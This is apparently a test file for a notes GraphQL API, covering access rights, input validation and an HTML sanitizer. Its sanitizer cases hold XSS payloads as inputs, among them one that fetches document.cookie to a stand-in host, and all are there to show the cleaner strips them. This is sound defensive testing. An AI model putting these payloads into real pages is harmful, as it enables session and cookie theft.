/*
 * Exercises the note mutations and queries through one running world, then the HTML cleaner both
 * by direct call and through the API. Most tests create their notes with world.ok, which hands
 * back the root field's value, and use world.call where the whole reply matters, as for a refusal.
 * Records and the clock carry over from test to test, so lists that earlier tests have added to
 * are searched for given ids instead of being compared whole. The access tests share one set of
 * notes, made in a nested beforeAll and looked up by the names their outcome table uses.
 */
import crypto from 'node:crypto';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import {
  OTHER,
  OWNER,
  ROLES,
  STUDENT,
  TEACHER,
  classInput,
  classWithStudent,
  errorTypeOf,
  mutations,
  noteInput,
  queries,
  slim,
  startWorld,
  uuid,
  type Role,
  type World,
} from './fixtures.ts';
import { cleanNoteHtml } from '../../src/graphql/resolvers/study/noteHtml.ts';

/**
 * One world lasts for the whole file, so a note stored by one test is still there in the next, and
 * a clock moved forward stays forward. Compare times with world.nowSeconds() and never with fixed
 * numbers.
 */
let world: World;
beforeAll(async () => {
  world = await startWorld();
});
// The promise is returned so that the runner waits for the backend to stop.
afterAll(() => world.backend.stop());

/**
 * Works out the expected hash independently of the server, as lowercase hex SHA-256 over the UTF-8
 * bytes. Pass it the content as stored after cleaning: that is what the server hashes, not the
 * text the client sent.
 */
const sha256 = (text: string) => crypto.createHash('sha256').update(text).digest('hex');

describe('createNote', () => {
  test('stores the note under the caller with server-made code, hash and stamps, ignoring what the client claims for them', async () => {
    const input = noteInput({
      content: '<p>Mitochondria</p>',
      noteCode: 'AAAAAAAA',
      created: 5,
      updated: 5,
    });
    // This call carries the same noteId as the accepted one below. If the refused input had stored
    // anything, the next create would be answered with that record instead of a new note.
    const spoofed = { ...input, hash: 'forged', likes: 99, views: 99, verified: true };
    // The schema has no hash/likes/views/verified on the input: sending them is a validation error...
    expect(errorTypeOf(await world.call(OWNER, mutations.createNote, spoofed))).toBeDefined();
    // ...and what it does accept (noteCode, stamps) is overruled.
    const note = await world.ok(OWNER, mutations.createNote, input);
    // The stamps can be compared exactly because they come from the world's settable clock. The
    // input claimed 5 for both, so a client value slipping through would show here.
    expect(note).toMatchObject({
      userId: OWNER,
      noteId: input.noteId,
      hash: sha256('<p>Mitochondria</p>'),
      likes: 0,
      views: 0,
      verified: false,
      created: world.nowSeconds(),
      updated: world.nowSeconds(),
    });
    // The alphabet leaves out I, L, O, 0 and 1, which are easily misread. The claimed code
    // AAAAAAAA fits this pattern too, so the pattern alone would not show that the client's code
    // was dropped; the next check does.
    expect(note.noteCode).toMatch(/^[ABCDEFGHJKMNPQRSTUVWXYZ23456789]{8}$/);
    expect(note.noteCode).not.toBe('AAAAAAAA');
  });

  test('a userId naming someone else is refused and stores nothing', async () => {
    const input = noteInput({ userId: OWNER });
    const reply = await world.call(OTHER, mutations.createNote, input);
    expect(errorTypeOf(reply)).toBe('Unauthorized');
    expect(reply.data.createNote).toBeNull();
    // Looked up in the store itself, so the result does not depend on what a query would let
    // either user see.
    expect(world.backend.store.records.get('Note', input.noteId)).toBeNull();
  });

  test('the same id again from the owner answers the stored note unchanged; from anyone else it is a conflict', async () => {
    const input = noteInput({ content: 'first' });
    const first = await world.ok(OWNER, mutations.createNote, input);
    // A repeated create is a replay and not an edit: the whole answer must equal the first one,
    // and the differing content is dropped without an error. A client that lost the reply can
    // therefore send its create again.
    const again = await world.ok(OWNER, mutations.createNote, { ...input, content: 'second' });
    expect(again).toEqual(first);
    // userId is changed to OTHER so that the caller and the claimed user agree. With OWNER left
    // in, the call would be refused as Unauthorized, as in the test above, and would never show
    // the conflict over the id.
    const reply = await world.call(OTHER, mutations.createNote, { ...input, userId: OTHER });
    expect(errorTypeOf(reply)).toBe('Conflict');
    expect((await world.ok(OWNER, queries.getNote, { noteId: input.noteId })).content).toBe('first');
  });

  // Each row spoils one member of an otherwise valid input, so the error type can be pinned to
  // that member. An unteachable class is a question of rights, unknown values are bad requests,
  // and 1001 characters is the first length past the summary limit.
  test.each([
    ['a class the caller does not teach', { classId: 'no-such-class' }, 'Unauthorized'],
    ['an unknown subject', { subject: 'Alchemy' }, 'BadRequest'],
    ['an unknown textbook', { textbookId: 'no-such-book' }, 'BadRequest'],
    ['an unknown import type', { importType: 'EXE' }, 'BadRequest'],
    ['a file outside the kept-documents bucket', { file: 'https://evil.example.com/0123456789abcdef0123456789abcdef.pdf' }, 'BadRequest'],
    ['a summary over 1000 characters', { summary: 'x'.repeat(1001) }, 'LimitExceeded'],
  ])('refuses %s', async (_name, over, errorType) => {
    const reply = await world.call(OWNER, mutations.createNote, noteInput(over));
    expect(errorTypeOf(reply)).toBe(errorType);
  });

  // Host, bucket and key all have to fit. In the path style the host must be this machine, the
  // bucket must be the kept-documents one, and the key must sit directly in it, so an extra folder
  // x is enough for a refusal. The last row starts its host with the bucket's name but goes on
  // with a foreign domain, so comparing only the beginning of the host would wrongly accept it.
  test.each([
    ['the local storage, path-style', 'http://127.0.0.1:8080/storage/converted-permanent-files/0123456789abcdef0123456789abcdef.pdf', true],
    ['another bucket of the local storage', 'http://127.0.0.1:8080/storage/tavlo-uploaded-files/0123456789abcdef0123456789abcdef.pdf', false],
    ['path-style on a host that is not this machine', 'http://files.example.com/storage/converted-permanent-files/0123456789abcdef0123456789abcdef.pdf', false],
    ['a key below a folder', 'http://localhost:8080/storage/converted-permanent-files/x/0123456789abcdef0123456789abcdef.pdf', false],
    ['a host that only begins with the bucket', 'https://converted-permanent-files.evil.example/0123456789abcdef0123456789abcdef.pdf', false],
  ])('a kept-document address on %s', async (_name, file, accepted) => {
    // errorTypeOf gives undefined for a reply without errors, which is how an accepted address is
    // recognised.
    const reply = await world.call(OWNER, mutations.createNote, noteInput({ file, importType: 'PDF' }));
    expect(errorTypeOf(reply)).toBe(accepted ? undefined : 'BadRequest');
  });

  // Here the bucket stands in front of the storage host instead of in the path. The title of 5000
  // characters passes, so the summary's limit of 1000 must not be applied to titles.
  test('accepts a kept-document address, a known subject and a long title', async () => {
    const file = 'https://converted-permanent-files.storage.example.com/0123456789abcdef0123456789abcdef.pdf';
    const note = await world.ok(OWNER, mutations.createNote, noteInput({ file, subject: 'Biology', importType: 'PDF', title: 't'.repeat(5000) }));
    expect(note).toMatchObject({ file, subject: 'Biology', importType: 'PDF' });
  });
});

describe('updateNote', () => {
  test('merges: absent members stay, content gets a new hash, subject null clears, updated is held within [stored, now]', async () => {
    const created = await world.ok(OWNER, mutations.createNote, noteInput({ subject: 'Biology', summary: 'keep me' }));
    // Moves now 60 seconds past the creation stamp. Without that gap the stored stamp and now
    // would be equal, and the lower and upper bounds could not be told apart.
    world.backend.clock.now += 60_000;
    const now = world.nowSeconds();
    // Applied one after the other.
    const cases: Array<[number | undefined, number]> = [
      [undefined, created.updated], // an unchanged save keeps the old stamp
      [now - 10, now - 10],
      [created.updated - 500, now - 10], // never back in time
      [now + 10_000, now], // nor into the future
    ];
    // The order of the rows matters, as each save starts from the stamp the previous one left.
    // With creation at T and now at T+60, the stored stamp goes T, T+50, T+50, T+60: the third row
    // sends T-500 and is held at the stored T+50, the fourth sends T+10060 and is cut to now.
    for (const [sent, expected] of cases) {
      // An undefined stamp is left out of the input altogether, because an absent member means
      // keep, while an explicit null can mean clear, as subject shows below.
      const note = await world.ok(OWNER, mutations.updateNote, { noteId: created.noteId, userId: OWNER, ...(sent === undefined ? {} : { updated: sent }) });
      expect(note.updated).toBe(expected);
    }
    const note = await world.ok(OWNER, mutations.updateNote, { noteId: created.noteId, userId: OWNER, content: 'new text', subject: null, noteCode: 'ZZZZZZZZ' });
    expect(note).toMatchObject({ content: 'new text', hash: sha256('new text'), subject: null, summary: 'keep me', noteCode: created.noteCode });
  });

  test('a late save of a deleted note is NotFound and does not bring it back', async () => {
    const note = await world.ok(OWNER, mutations.createNote, noteInput());
    await world.ok(OWNER, mutations.deleteNote, { noteId: note.noteId, userId: OWNER });
    // The late save carries a complete note, so an update that inserted a record when it found
    // none would have all it needs to bring the note back. It must look for the stored note first
    // and stop when there is none.
    const reply = await world.call(OWNER, mutations.updateNote, { ...noteInput(), noteId: note.noteId, content: 'late' });
    expect(errorTypeOf(reply)).toBe('NotFound');
    expect(reply.data.updateNote).toBeNull();
    expect(await world.ok(OWNER, queries.getNote, { noteId: note.noteId })).toBeNull();
    const list = await world.ok(OWNER, queries.listNotes, { userId: OWNER });
    expect(list.items.map((n: any) => n.noteId)).not.toContain(note.noteId);
  });

  test('deleting a class note takes it out of the class list', async () => {
    const course = await world.ok(TEACHER, mutations.createClass, classInput());
    const note = await world.ok(TEACHER, mutations.createNote, noteInput({ userId: TEACHER, classId: course.classId }));
    // The same id is sent twice and the class keeps it once. The delete below then has to leave an
    // empty list, with no second copy pointing at a note that is gone.
    await world.ok(TEACHER, mutations.updateClass, { classId: course.classId, teacherId: TEACHER, notes: [note.noteId, note.noteId], updated: course.updated });
    expect((await world.ok(TEACHER, queries.getClass, { classId: course.classId })).notes).toEqual([note.noteId]);
    const removed = await world.ok(TEACHER, mutations.deleteNote, { noteId: note.noteId, userId: TEACHER });
    expect(removed.noteId).toBe(note.noteId);
    expect((await world.ok(TEACHER, queries.getClass, { classId: course.classId })).notes).toEqual([]);
  });
});

describe('who may read and write a note', () => {
  type Outcome = 'note' | 'Unauthorized';
  let course: any;
  // Note ids by the names in the first column of the table. The table is read while tests are
  // being collected, before beforeAll has made any note, so a test must look its id up here when
  // it runs.
  const notes: Record<string, string> = {};

  beforeAll(async () => {
    course = await classWithStudent(world);
    // userId follows the calling user, since a create that names someone else is refused.
    const make = async (name: string, user: string, over: Record<string, unknown>) => {
      notes[name] = (await world.ok(user, mutations.createNote, noteInput({ userId: user, ...over }))).noteId;
    };
    await make('private', OWNER, {});
    await make('public', OWNER, { public: true });
    await make('public, trashed', OWNER, { public: true, trash: true });
    // The class notes belong to TEACHER, and membership of the class opens them to the student
    // whatever the public flags say. OWNER is an outsider for these three.
    await make('class, private', TEACHER, { classId: course.classId });
    await make('class, classPublic', TEACHER, { classId: course.classId, public: false, classPublic: true });
    // A classPublic that is set decides over public in both directions: the note above is open to
    // all with public false, this one stays within the class with public true.
    await make('class, classPublic false beats public', TEACHER, { classId: course.classId, public: true, classPublic: false });
  });

  // owner, other, teacher, student, guest; the class notes belong to the teacher.
  const table: Array<[string, Outcome[]]> = [
    ['private', ['note', 'Unauthorized', 'Unauthorized', 'Unauthorized', 'Unauthorized']],
    ['public', ['note', 'note', 'note', 'note', 'note']],
    ['public, trashed', ['note', 'Unauthorized', 'Unauthorized', 'Unauthorized', 'Unauthorized']],
    ['class, private', ['Unauthorized', 'Unauthorized', 'note', 'note', 'Unauthorized']],
    ['class, classPublic', ['note', 'note', 'note', 'note', 'note']],
    ['class, classPublic false beats public', ['Unauthorized', 'Unauthorized', 'note', 'note', 'Unauthorized']],
  ];
  // Outcomes are matched to roles by position, so the key order of ROLES must be owner, other,
  // teacher, student, guest. Reordering it would compare each role with another role's column.
  const roles = Object.keys(ROLES) as Role[];

  test.each(table)('getNote and getNoteMetadata of a %s note', async (name, outcomes) => {
    for (const [i, role] of roles.entries()) {
      for (const document of [queries.getNote, slim.getNoteMetadata]) {
        // The explore side sends the owner's id; it must not open the note.
        const reply = await world.call(ROLES[role], document, { noteId: notes[name], userId: OWNER });
        // Both documents answer under getNote, the metadata one merely selecting fewer fields, so
        // one expression reads either reply.
        const got = reply.data.getNote ? 'note' : errorTypeOf(reply);
        expect(got, `${role} reading ${name}`).toBe(outcomes[i]);
      }
    }
  });

  test('getNoteMetadata answers no content', async () => {
    const reply = await world.call(undefined, slim.getNoteMetadata, { noteId: notes.public });
    expect(reply.data.getNote.noteId).toBe(notes.public);
    expect(reply.data.getNote).not.toHaveProperty('content');
  });

  // Builds the document and input for one attempt, given the note's id and the user id the caller
  // claims.
  type Request = (id: string, user?: string) => [string, Record<string, unknown>];
  test.each<[string, Request]>([
    ['updateNote', (id: string, user?: string) => [mutations.updateNote, { noteId: id, userId: user, title: 'mine now' }]],
    ['deleteNote', (id: string, user?: string) => [mutations.deleteNote, { noteId: id, userId: user }]],
  ])('%s only by the owner', async (_name, request) => {
    const note = await world.ok(OWNER, mutations.createNote, noteInput({ public: true }));
    for (const role of ['other', 'teacher', 'student', 'guest'] as Role[]) {
      // Each outsider tries twice, once claiming the owner's id and once their own. Neither claim
      // may count, because rights come from the caller. The note is public, so this also shows
      // that being able to read a note gives no right to change it.
      for (const claimed of [OWNER, ROLES[role]]) {
        const [document, input] = request(note.noteId, claimed);
        expect(errorTypeOf(await world.call(ROLES[role], document, input)), `${role} claiming ${claimed}`).toBe('Unauthorized');
      }
    }
    expect((await world.ok(OWNER, queries.getNote, { noteId: note.noteId })).title).toBe('Cells');
    // The same request succeeds when the owner makes it, so the refusals above were due to the
    // caller and not to a malformed input. It has to come last, as the deleteNote row removes the
    // note.
    const [document, input] = request(note.noteId, OWNER);
    expect(errorTypeOf(await world.call(OWNER, document, input))).toBeUndefined();
  });

  test('listNotes is the caller own, trashed included; another user id is refused', async () => {
    const list = await world.ok(OWNER, slim.listNotesNoContent, { userId: OWNER });
    const ids = list.items.map((n: any) => n.noteId);
    // Earlier tests stored more notes for OWNER, so the list is only required to contain these
    // two.
    expect(ids).toEqual(expect.arrayContaining([notes.private, notes['public, trashed']]));
    expect(list.items.every((n: any) => n.userId === OWNER && !('content' in n))).toBe(true);
    for (const user of [OTHER, undefined]) {
      expect(errorTypeOf(await world.call(user, queries.listNotes, { userId: OWNER }))).toBe('Unauthorized');
    }
  });

  test('note codes are found whatever their case and spacing, and only when readable', async () => {
    const code = world.backend.store.records.get('Note', notes.public)?.noteCode as string;
    for (const text of [code, code.toLowerCase(), `  ${code} `]) {
      expect((await world.ok(STUDENT, slim.getNoteIdByNoteCode, { noteCode: text }))?.noteId).toBe(notes.public);
    }
    const privateCode = world.backend.store.records.get('Note', notes.private)?.noteCode as string;
    const reply = await world.call(OTHER, queries.getByNoteCode, { noteCode: privateCode });
    // Comparing the whole reply shows that it has no errors member. By code an unreadable note is
    // simply null, whereas getNote by id answers Unauthorized.
    expect(reply).toEqual({ data: { getByNoteCode: null } });
  });

  test('listNoteByTextbook lists the readable, non-trashed notes of the book', async () => {
    // Put straight into the store because createNote refuses a textbookId it does not know.
    world.backend.store.records.insert('Textbook', 'book-1', { textbookId: 'book-1', title: 'Bio', public: true });
    const linked = async (user: string, over: Record<string, unknown>) =>
      (await world.ok(user, mutations.createNote, noteInput({ userId: user, textbookId: 'book-1', ...over }))).noteId;
    const visible = await linked(OWNER, { public: true });
    const hidden = await linked(OWNER, { public: false });
    const trashed = await linked(OWNER, { public: true, trash: true });
    const mine = await linked(OTHER, { public: false });
    const page = await world.ok(OTHER, queries.listNoteByTextbook, { textbookId: 'book-1' });
    // Notes appear in the order they were made. OTHER gets the public one of OWNER and their own
    // private one; the private and the trashed note of OWNER are left out.
    expect(page.items.map((n: any) => n.noteId)).toEqual([visible, mine]);
    expect(page.nextToken).toBeNull();
    expect([hidden, trashed]).not.toContain(page.items[0].noteId);
    expect(errorTypeOf(await world.call(undefined, queries.listNoteByTextbook, { textbookId: 'book-1' }))).toBe('Unauthorized');
  });

  test('a get of an unknown note is null without error, for guests too', async () => {
    for (const user of [OWNER, undefined]) {
      // An unknown id gives null with no error, unlike an existing note the caller may not read,
      // which gives Unauthorized.
      expect(await world.call(user, queries.getNote, { noteId: uuid() })).toEqual({ data: { getNote: null } });
    }
  });
});

describe('note HTML is cleaned on write with the editor\'s allowlists', () => {
  // Rows are name, input and expected output. Scripts, frames, forms and foreign content vanish
  // together with what they hold, while unknown wrappers such as article lose only their tags and
  // keep their children. Attributes are judged one by one, by name and by value after references
  // are resolved: colspan 2 stays, rowspan 99999 goes. An image that loses its source disappears
  // entirely, and one that stays is given a referrer policy.
  const cases: Array<[string, string, string]> = [
    ['a script', '<p>Hi<script>alert(1)</script></p>', '<p>Hi</p>'],
    ['an image without a usable source', '<img src=x onerror=alert(1)>', ''],
    ['an event handler on an image', '<img src="https://e.example/a.png" onerror="alert(1)" width="40">', '<img width="40" src="https://e.example/a.png" referrerpolicy="no-referrer">'],
    ['a script address', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a script address behind references', '<a href="jav&#x61;script&colon;alert(1)">x</a><a href=" java\tscript:alert(1)">y</a>', '<a>x</a><a>y</a>'],
    ['a web address', '<a href="https://e.example/?a=1&amp;b=2" target="_blank">x</a>', '<a href="https://e.example/?a=1&amp;b=2">x</a>'],
    ['styles', '<p style="color: red; background: url(javascript:x); position: fixed; font-weight: bold !important">t</p>', '<p style="color: red; font-weight: bold">t</p>'],
    ['a style hidden behind references', '<p style="background-color: u&#114;l(https://e.example/t)">t</p>', '<p>t</p>'],
    ['foreign content', '<svg><script>alert(1)</script><a href="https://x">x</a></svg><math><mi xlink:href="javascript:alert(1)">m</mi></math><p>ok</p>', '<p>ok</p>'],
    ['frames, forms and style sheets', '<iframe src="https://e.example"></iframe><form><input name="q"><button>b</button></form><style>p{}</style><link rel="stylesheet" href="https://e.example/s.css"><p>a</p>', '<p>a</p>'],
    ['raw text that looks like markup', '<textarea><script>alert(1)</script></textarea><title></title><img src=x></title><p>a</p>', '<p>a</p>'],
    ['handlers on allowed elements', '<div onclick="x" id="y" class="z" data-k="v">a</div>', '<div>a</div>'],
    ['comments and declarations', '<!doctype html><!-- <script>alert(1)</script> --><?xml x?><p>a</p>', '<p>a</p>'],
    ['an attribute that tries to break out', '<p title="&quot;><script>alert(1)</script>">x</p>', '<p title="&quot;&gt;&lt;script&gt;alert(1)&lt;/script&gt;">x</p>'],
    ['text with brackets and references', '<p>1 < 2 & 3 > 2 &amp; &copy; &#169;</p>', '<p>1 &lt; 2 &amp; 3 &gt; 2 &amp; &copy; &#169;</p>'],
    ['a tag name that hides another', '<scr<script>ipt>alert(1)</script>', 'ipt&gt;alert(1)'],
    ['unknown wrappers', '<html><body><article><section><p>a</p></section></article></body></html>', '<p>a</p>'],
    ['unclosed and stray tags', '<b>bold<i>both</b> after</p>', '<b>bold<i>both</i></b> after'],
    ['paragraphs and items a browser would end', '<p>one<p>two<ul><li>a<li>b</ul>', '<p>one</p><p>two</p><ul><li>a</li><li>b</li></ul>'],
    ['checked attribute values', '<ol start="3" type="a" reversed><li value="x">a</li></ol><font color="red" face="Arial" size="9">f</font><td colspan="2" rowspan="99999">c</td>', '<ol start="3" type="a"><li>a</li></ol><font color="red" face="Arial">f</font><td colspan="2">c</td>'],
    ['pictures inside the note', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="dot"><img src="data:text/html;base64,PHNjcmlwdD4=">', '<img alt="dot" src="data:image/png;base64,iVBORw0KGgo=" referrerpolicy="no-referrer">'],
    ['a tag cut off at the end', '<p>a</p><img src="https://e.example/x.png" onerror="', '<p>a</p>'],
  ];

  // The second check matters because a client may load a note and save it again. If a pass changed
  // clean text, for instance by escaping an ampersand reference once more, the content and its
  // hash would drift with each save.
  test.each(cases)('%s', (_name, html, clean) => {
    expect(cleanNoteHtml(html)).toBe(clean);
    // Cleaning what is clean changes nothing.
    expect(cleanNoteHtml(clean)).toBe(clean);
  });

  test('what the editor writes is kept as written', () => {
    // Input and output must match character for character, including the reference for the
    // non-breaking space and the unclosed line break and rule. Any tidying by the cleaner would
    // make the stored text differ from what the editor holds.
    const html =
      '<h1>Cells<br></h1><p><b>Mitochondria</b> make <i>energy</i>&nbsp;&amp; heat.</p><ul><li>one</li><li><span style="color: rgb(255, 0, 0)">two</span></li></ul>' +
      '<table><tbody><tr><th colspan="2">Organelle</th></tr><tr><td>Nucleus</td><td>DNA</td></tr></tbody></table><blockquote>q</blockquote><pre><code>x &lt; y</code></pre><hr>';
    expect(cleanNoteHtml(html)).toBe(html);
  });

  test('a guest reads a public note as it was cleaned, with the hash of what was stored', async () => {
    const dirty = '<p onmouseover="steal()">Cells<img src=x onerror="fetch(`https://e.example/`+document.cookie)"></p><script>steal()</script>';
    const created = await world.ok(OWNER, mutations.createNote, noteInput({ public: true, content: dirty }));
    const read = await world.ok(undefined, queries.getNote, { noteId: created.noteId });
    expect(read.content).toBe('<p>Cells</p>');
    // The hash is taken over the cleaned text. Hashing before cleaning would give a value that no
    // reader of the note could reproduce.
    expect(created.hash).toBe(sha256('<p>Cells</p>'));

    // An update passes through the same cleaning as a create and gets its hash from the result.
    // The guest's read below then confirms that the stored note was cleaned, not just the
    // mutation's reply.
    const updated = await world.ok(OWNER, mutations.updateNote, { noteId: created.noteId, userId: OWNER, content: '<p>ok</p><iframe src="https://e.example"></iframe>' });
    expect([updated.content, updated.hash]).toEqual(['<p>ok</p>', sha256('<p>ok</p>')]);
    expect((await world.ok(undefined, queries.getNote, { noteId: created.noteId })).content).toBe('<p>ok</p>');
  });
});
